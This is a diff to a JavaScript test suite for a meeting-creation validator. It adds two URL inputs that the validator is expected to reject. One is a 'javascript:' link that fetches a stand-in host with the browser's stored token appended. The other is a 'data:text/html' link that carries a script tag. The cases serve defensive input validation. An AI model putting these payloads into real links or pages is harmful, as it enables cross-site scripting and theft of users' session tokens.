@@ -51,6 +51,8 @@ describe('creation', () => {
     ['a blank name', { type: 'inperson', name: '   ' }, 'name'],
     ['an unknown type', { type: 'hybrid', name: 'x' }, 'type'],
     ['a bot started without a link', { type: 'online', action: 'start', platform: 'Zoom', url: ' ', name: 'x' }, 'url'],
+    ['a javascript: link', { type: 'online', action: 'schedule', platform: 'Zoom', url: 'javascript:fetch("//x.test/"+localStorage.token)', name: 'x' }, 'url'],
+    ['a data: link', { type: 'online', action: 'start', platform: 'Zoom', url: ' DATA:text/html,<script>1</script>', name: 'x' }, 'url'],
     ['an unknown platform', { type: 'online', platform: 'Skype', name: 'x' }, 'platform'],
     ['an unknown language', { type: 'inperson', name: 'x', language: 'de' }, 'language'],
     ['an impossible date', { type: 'inperson', name: 'x', date: '2027-02-30' }, 'date'],
